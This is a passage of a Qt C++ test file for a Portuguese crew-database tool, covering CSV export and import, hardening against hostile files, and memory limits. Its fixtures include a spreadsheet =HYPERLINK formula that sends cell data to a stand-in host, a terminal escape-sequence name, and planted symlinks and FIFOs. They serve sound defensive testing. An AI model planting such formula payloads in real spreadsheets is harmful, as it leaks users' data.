    QVERIFY2(isOneLine(result.err), qPrintable(result.err));
    QVERIFY2(result.err.startsWith(QStringLiteral("zylcrew-tripulacao: erro 321: ")), qPrintable(result.err));
    QVERIFY2(result.err.contains(QStringLiteral("linha 3: um campo passa de 1 MB")), qPrintable(result.err));
    QCOMPARE(fileBytes(gamePath(Database)), before);
}

void TripulacaoTest::reportShowsEveryCharacter()
{
    makeThreeAstronauts();
    // 24 bytes: the quoted name holds a NUL, then an ESC followed by "[2J", a terminal control
    // sequence; the explicit length keeps the NUL in the data.
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), QByteArray("rowid,Nome\n1,\"A\0n\x1b[2Ja\"\n", 24)));
    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv"), QStringLiteral("--verificar")});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QVERIFY2(result.out.contains(QStringLiteral("o nome 'Ana' passa a 'A\\x00n\\x1b[2Ja'.")), qPrintable(result.out));
    // The report must show both characters written out, as \x00 and \x1b, and contain neither raw
    // character.
    QVERIFY(!result.out.contains(QChar(0)) && !result.out.contains(QChar(0x1b)));
}

void TripulacaoTest::reportThatCannotBeWrittenIsAFailure()
{
    if (!QFileInfo::exists(QStringLiteral("/dev/full")))
        QSKIP("no /dev/full");
    makeThreeAstronauts();
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), "rowid,Nome\n1,Ana Maria\n"));
    QProcess process;
    process.setWorkingDirectory(m_game->path());
    // Standard output goes to /dev/full, where every write fails for lack of space; the dry run's
    // report cannot be written, and that must end with exit 1 and error number 61 on standard
    // error.
    process.setStandardOutputFile(QStringLiteral("/dev/full"));
    process.start(QStringLiteral(TRIPULACAO), {QStringLiteral("importar"), QStringLiteral("editado.csv"), QStringLiteral("--verificar")});
    QVERIFY(process.waitForFinished(60000));
    const QString err = QString::fromUtf8(process.readAllStandardError());
    QCOMPARE(process.exitCode(), 1);
    QVERIFY2(isOneLine(err) && err.startsWith(QStringLiteral("zylcrew-tripulacao: erro 61: ")), qPrintable(err));
}

namespace {

// The fields of a CSV file as a spreadsheet takes them in: quotes as RFC 4180 has them.
QList<QList<QByteArray>> spreadsheetCells(const QByteArray &csv, char delimiter)
{
    // Starts with one empty row to fill; a leading UTF-8 byte order mark is skipped. Inside quotes
    // a doubled quote gives one quote and CR and LF are kept; outside, the delimiter ends a cell,
    // LF ends a row and CR is dropped. Example: a,"b""c" followed by CR LF gives one row of two
    // cells, a and b"c.
    QList<QList<QByteArray>> rows{{}};
    QByteArray cell;
    bool quoted = false;
    for (qsizetype i = csv.startsWith("\xEF\xBB\xBF") ? 3 : 0; i < csv.size(); ++i) {
        const char c = csv[i];
        if (quoted) {
            if (c == '"' && i + 1 < csv.size() && csv[i + 1] == '"')
                cell += csv[++i];
            else if (c == '"')
                quoted = false;
            else
                cell += c;
        } else if (c == '"') {
            quoted = true;
        } else if (c == delimiter) {
            rows.last() << cell;
            cell.clear();
        } else if (c == '\n') {
            rows.last() << cell;
            cell.clear();
            rows << QList<QByteArray>{};
        } else if (c != '\r') {
            cell += c;
        }
    }
    // A last line without LF still ends its row; after a final LF, the empty row begun for the
    // next line is dropped.
    if (!rows.last().isEmpty() || !cell.isEmpty())
        rows.last() << cell;
    else
        rows.removeLast();
    return rows;
}

// A spreadsheet opening the export and saving it again: a number is saved as it writes numbers
// ("+5" as "5"); any other cell that starts a formula is run and saved as its result (here, an
// error value for all of them); a cell behind a single quote is text and saved as it is; every
// cell quoted, semicolons between, as in a Portuguese locale.
QByteArray spreadsheetResave(const QByteArray &csv)
{
    QByteArray saved;
    for (const QList<QByteArray> &row : spreadsheetCells(csv, ',')) {
        QByteArrayList cells;
        for (QByteArray cell : row) {
            bool isNumber = false;
            const double value = cell.toDouble(&isNumber);
            if (isNumber)
                cell = QByteArray::number(value, 'g', 17);
            else if (!cell.isEmpty() && QByteArrayView("=+-@\t\r").contains(cell.front()))
                cell = "#NOME?";
            // Every cell is quoted, with its quotes doubled, whatever it holds.
            cells << '"' + cell.replace("\"", "\"\"") + '"';
        }
        // Rows are joined with semicolons and ended with CR LF, so the import has to take the
        // delimiter from the header.
        saved += cells.join(';') + "\r\n";
    }
    return saved;
}

} // namespace

void TripulacaoTest::formulaNamesComeBackFromASpreadsheet_data()
{
    QTest::addColumn<QString>("spreadsheet");
    QTest::newRow("a spreadsheet-style re-save") << "fixture";
    QTest::newRow("LibreOffice Calc") << "soffice";
}

void TripulacaoTest::formulaNamesComeBackFromASpreadsheet()
{
    QFETCH(QString, spreadsheet);
    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
    if (spreadsheet == QLatin1String("soffice") && soffice.isEmpty())
        QSKIP("LibreOffice Calc is not installed (scripts/install-deps test)");

    // Names a spreadsheet would take as a formula or a number, one already behind a quote, and a
    // plain name to compare with.
    const QStringList formulas{QStringLiteral("=HYPERLINK(\"http://example.invalid/?x=\"&B3,\"Ver foto\")"), QStringLiteral("=1+2"),
        QStringLiteral("+351 912"), QStringLiteral("-3"), QStringLiteral("@SUM(A1)"), QStringLiteral("'=7"), QStringLiteral("Ana")};
    std::vector<FixtureRow> rows;
    for (const QString &name : formulas)
        rows.push_back({name, m_bmp});
    QVERIFY(createCrewDatabase(gamePath(Database), rows));
    const QStringList before = query(gamePath(Database), CrewDump);

    QCOMPARE(run(m_game->path(), {QStringLiteral("exportar"), QStringLiteral("saida")}).exitCode, 0);
    const QByteArray exported = fileBytes(gamePath(QStringLiteral("saida/tripulacao.csv")));
    // The exported sheet may contain no cell that begins with =, +, -, @, a tab or a CR, so a
    // spreadsheet sees no formula in it; whatever the export puts in front of such a name has to
    // come off again on import, as the comparison at the end shows.
    for (const QList<QByteArray> &row : spreadsheetCells(exported, ',')) {
        for (const QByteArray &cell : row)
            QVERIFY2(cell.isEmpty() || !QByteArrayView("=+-@\t\r").contains(cell.front()), cell.constData());
    }

    QByteArray saved;
    if (spreadsheet == QLatin1String("fixture")) {
        saved = spreadsheetResave(exported);
    } else {
        const QString profile = gamePath(QStringLiteral("perfil"));
        QProcess office;
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        // HOME and the UserInstallation path both point into the game folder, so soffice makes a
        // profile there and leaves the user's own alone.
        environment.insert(QStringLiteral("HOME"), profile);
        office.setProcessEnvironment(environment);
        office.setWorkingDirectory(m_game->path());
        // The same filter options are given for reading and for writing, so the sheet goes through
        // one load and one save in that format.
        office.start(soffice, {QStringLiteral("-env:UserInstallation=file://") + profile, QStringLiteral("--headless"),
                                  QStringLiteral("--infilter=CSV:44,34,76,1"),
                                  QStringLiteral("--convert-to"), QStringLiteral("csv:Text - txt - csv (StarCalc):44,34,76,1"),
                                  QStringLiteral("--outdir"), gamePath(QStringLiteral("calc")), gamePath(QStringLiteral("saida/tripulacao.csv"))});
        const bool finished = office.waitForFinished(120000);
        // On a timeout soffice is killed so that it does not outlive the test.
        if (!finished)
            office.kill();
        QVERIFY2(finished && office.exitCode() == 0, office.readAllStandardError().constData());
        saved = fileBytes(gamePath(QStringLiteral("calc/tripulacao.csv")));
    }
    QVERIFY(!saved.isEmpty());
    QVERIFY(writeFile(gamePath(QStringLiteral("saida/tripulacao.csv")), saved));

    // Back from the spreadsheet, the sheet must import as unchanged: every row read, none altered,
    // the names and the full dump as before.
    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("saida/tripulacao.csv")});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err + result.out));
    QVERIFY2(result.out.contains(QStringLiteral("%1 registos lidos; 0 alterados.").arg(formulas.size())), qPrintable(result.out));
    QCOMPARE(::names(gamePath(Database)), formulas);
    QCOMPARE(query(gamePath(Database), CrewDump), before);
}

void TripulacaoTest::hostileFilesEndSound_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QString>("planted"); // what is put in the way first
    QTest::addColumn<int>("number");
    QTest::addColumn<QString>("told");

    // planted is "name -> target" for a symbolic link, "name fifo" for a FIFO, "name file" for a
    // regular file in a folder's place, or empty for nothing at all.
    const QStringList exportTo{"exportar", "saida"};
    const QString link = QStringLiteral("é uma ligação simbólica");
    const QString fifo = QStringLiteral("não é um ficheiro normal (é um FIFO)");
    QTest::newRow("export: the CSV a link to a file outside") << exportTo << "saida/tripulacao.csv -> fora.txt" << 75
                                                             << "'saida/tripulacao.csv': " + link;
    QTest::newRow("export: a photo a link to a file outside") << exportTo << "saida/fotos/1.bmp -> fora.txt" << 75
                                                              << "'saida/fotos/1.bmp': " + link;
    QTest::newRow("export: the photos' folder a link to a folder outside") << exportTo << "saida/fotos -> fora" << 75
                                                                           << "'saida/fotos': " + link;
    QTest::newRow("export: a FIFO where a photo goes") << exportTo << "saida/fotos/1.bmp fifo" << 75
                                                       << "'saida/fotos/1.bmp': " + fifo;
    QTest::newRow("export: into a regular file") << exportTo << "saida file" << 75
                                                 << "'saida': é um ficheiro, não uma pasta";
    const QString crewName = QStringLiteral("é o nome de um ficheiro da tripulação do jogo");
    // The crew file's name, its copies, side files, an upper-case form and a "./" form are all
    // refused as the output of ajustar.
    for (const char *name : {"stshv11.avm", "stshv11.avm.bak", "STSHV11.AVM", "stshv11.avm.bak.part", "stshv11.avm-journal",
                             "stshv11.avm-wal", "stshv11.avm-shm", "stshv11.avm.1.bak", "./stshv11.avm"})
        QTest::addRow("adjust: output named %s", name) << QStringList{"ajustar", "pics/a.bmp", name} << "" << 75
                                                       << QStringLiteral("'%1': ").arg(QLatin1StringView(name)) + crewName;
    QTest::newRow("adjust: the input a FIFO") << QStringList{"ajustar", "entrada.png", "foto.bmp"} << "entrada.png fifo" << 75
                                              << "'entrada.png': " + fifo;
    QTest::newRow("adjust: the output a FIFO") << QStringList{"ajustar", "pics/a.bmp", "foto.bmp"} << "foto.bmp fifo" << 75
                                               << "'foto.bmp': " + fifo;
    QTest::newRow("adjust: the output a link to a file outside") << QStringList{"ajustar", "pics/a.bmp", "foto.bmp"}
                                                                 << "foto.bmp -> fora.txt" << 75 << "'foto.bmp': " + link;
    QTest::newRow("restore: the crew file a FIFO") << QStringList{"repor"} << "stshv11.avm fifo" << 75
                                                   << "stshv11.avm': " + fifo;
}

void TripulacaoTest::hostileFilesEndSound()
{
    QFETCH(QStringList, arguments);
    QFETCH(QString, planted);
    QFETCH(int, number);
    QFETCH(QString, told);

    makeThreeAstronauts();
    QVERIFY(writeFile(gamePath(QStringLiteral("fora.txt")), "intacto"));
    QVERIFY(QDir(m_game->path()).mkpath(QStringLiteral("fora")));
    QVERIFY(QDir(m_game->path()).mkpath(QStringLiteral("saida")));
    // When something is planted in the crew file's place, the crew is first moved to the backup
    // copy, so restore has a copy and the crew file's name is free.
    if (planted.startsWith(QLatin1String("stshv11.avm"))) {
        QVERIFY(QFile::copy(gamePath(Database), gamePath(Copy)));
        QVERIFY(QFile::remove(gamePath(Database)));
    }
    // name is the first word of planted; for an empty planted it is empty and none of the branches
    // below apply.
    const QString name = planted.section(u' ', 0, 0);
    if (planted.contains(QLatin1String(" -> "))) {
        QVERIFY(QDir(m_game->path()).mkpath(QFileInfo(gamePath(name)).path()));
        const QString target = QDir(QFileInfo(gamePath(name)).path()).relativeFilePath(gamePath(planted.section(u' ', 2)));
        QVERIFY(QFile::link(target, gamePath(name)));
    } else if (planted.endsWith(QLatin1String(" fifo"))) {
        QVERIFY(QDir(m_game->path()).mkpath(QFileInfo(gamePath(name)).path()));
        QCOMPARE(::mkfifo(QFile::encodeName(gamePath(name)).constData(), 0600), 0);
    } else if (planted.endsWith(QLatin1String(" file"))) {
        // The saida folder made above is removed and a file takes its name.
        QVERIFY(QDir(gamePath(name)).removeRecursively());
        QVERIFY(writeFile(gamePath(name), "intacto"));
    }
    // A FIFO in the crew file's place is not opened here either.
    const bool crewIsFile = QFileInfo(gamePath(Database)).isFile();
    const QStringList crewBefore = crewIsFile ? query(gamePath(Database), CrewDump) : QStringList();
    const QByteArray crewBytes = crewIsFile ? fileBytes(gamePath(Database)) : QByteArray();

    // 30 s bounds the run, since a blocking open of a FIFO would otherwise hold the test.
    const Run result = run(m_game->path(), arguments, 30000);
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(isOneLine(result.err) && result.err.startsWith(QStringLiteral("zylcrew-tripulacao: erro %1: ").arg(number)),
        qPrintable(result.err));
    QVERIFY2(result.err.contains(told), qPrintable(result.err));

    // Nothing written outside, over the crew's files, or left behind.
    QCOMPARE(fileBytes(gamePath(QStringLiteral("fora.txt"))), QByteArray("intacto"));
    // fora.txt and the fora folder stand outside the paths the program was given; the file must
    // keep its text and the folder stay empty.
    QCOMPARE(QDir(gamePath(QStringLiteral("fora"))).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden), QStringList());
    QCOMPARE(QFileInfo(gamePath(Database)).isFile(), crewIsFile);
    if (crewIsFile) {
        QCOMPARE(fileBytes(gamePath(Database)), crewBytes);
        QCOMPARE(query(gamePath(Database), CrewDump), crewBefore);
    }
    // The CSV may exist only where it was the planted link itself.
    QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("saida/tripulacao.csv"))) || planted.startsWith(QLatin1String("saida/tripulacao.csv")));
    // Walks the whole game folder, hidden and system entries included, looking for any partial
    // file left behind.
    QDirIterator all(m_game->path(), QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    while (all.hasNext()) {
        const QString found = all.next();
        QVERIFY2(!found.endsWith(QLatin1String(".part")), qPrintable(found));
    }
    // No side file of the crew, no upper-case crew file and no kept copy may appear after a
    // refused run.
    for (const QString &crewFile : {QStringLiteral("STSHV11.AVM"), QStringLiteral("stshv11.avm-journal"), QStringLiteral("stshv11.avm-wal"),
                                    QStringLiteral("stshv11.avm-shm"), QStringLiteral("stshv11.avm.1.bak")})
        QVERIFY2(!QFileInfo::exists(gamePath(crewFile)), qPrintable(crewFile));
}

void TripulacaoTest::adjustStaysWithinMemory_data()
{
    QTest::addColumn<QByteArray>("input");
    QTest::addColumn<QString>("said");

    // The same 16-bit-per-channel red for every pixel: 56540, 7710 and 10280 are 220, 30 and 40
    // times 257.
    const auto red = [](int, int) { return QRgba64::fromRgba64(56540, 7710, 10280, 65535); };
    // Within the pixel ceiling, 1.5 GB decoded whole at eight bytes a pixel: fitted row by row
    // within the limit.
    QTest::newRow("16-bit RGBA PNG of 14000 x 14000")
        << phototest::writtenPng({14000, 14000}, phototest::PngLayout::Rgba16, false, red, 1) << QString();
    // Covering, only its middle is scaled: the whole strip scaled would be 3.5 million pixels wide.
    QImage strip(60000, 2, QImage::Format_RGB32);
    strip.fill(QColor(220, 30, 40));
    QTest::newRow("bitmap strip of 60000 x 2") << encoded(strip, "bmp") << QString();
    // Read whole, 192 MB: within the program's 256 MB, more than the limit leaves it.
    QTest::newRow("interlaced PNG of 8000 x 6000, memory running out")
        << phototest::writtenPng({8000, 6000}, phototest::PngLayout::Rgb8, true, red, 1)
        << QStringLiteral("erro 7: Memória insuficiente. Faltou memória para ler a imagem PNG de 8000 x 6000 píxeis.");
}

void TripulacaoTest::adjustStaysWithinMemory()
{
#if ZYL_SANITIZED
    QSKIP("the sanitizers reserve more address space than the limit leaves");
#endif
    QFETCH(QByteArray, input);
    QFETCH(QString, said);

    QVERIFY(writeFile(gamePath(QStringLiteral("entrada")), input));
    // RLIMIT_DATA of 160 MiB for the child: below the 192 MB the interlaced PNG needs read whole,
    // so that row must fail with error 7, while the other two must succeed within it.
    const Run result = run(m_game->path(), {QStringLiteral("ajustar"), QStringLiteral("entrada"), QStringLiteral("foto.bmp")}, 120000,
        limited(RLIMIT_DATA, rlim_t(160) * 1024 * 1024));
    if (said.isEmpty()) {
        QVERIFY2(result.exitCode == 0, qPrintable(result.err));
        pictures::PictureFile loaded;
        const base::Error error = pictures::loadPictureFile(QFile::encodeName(gamePath(QStringLiteral("foto.bmp"))), &loaded);
        QVERIFY2(!error, qPrintable(error.description));
        // (58, 59) is the centre of the 117 x 118 box, where the red must come through within two
        // levels per channel.
        const QColor centre = loaded.image.pixelColor(58, 59);
        QVERIFY2(qAbs(centre.red() - 220) <= 2 && qAbs(centre.green() - 30) <= 2 && qAbs(centre.blue() - 40) <= 2,
            qPrintable(centre.name()));
        return;
    }
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(isOneLine(result.err) && result.err.contains(said), qPrintable(result.err));
    QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("foto.bmp"))));
}

// QTEST_MAIN builds main() with the application object Qt's image code needs, then runs the slots
// in the order they are declared.
QTEST_MAIN(TripulacaoTest)
#include "tst_tripulacao.moc"
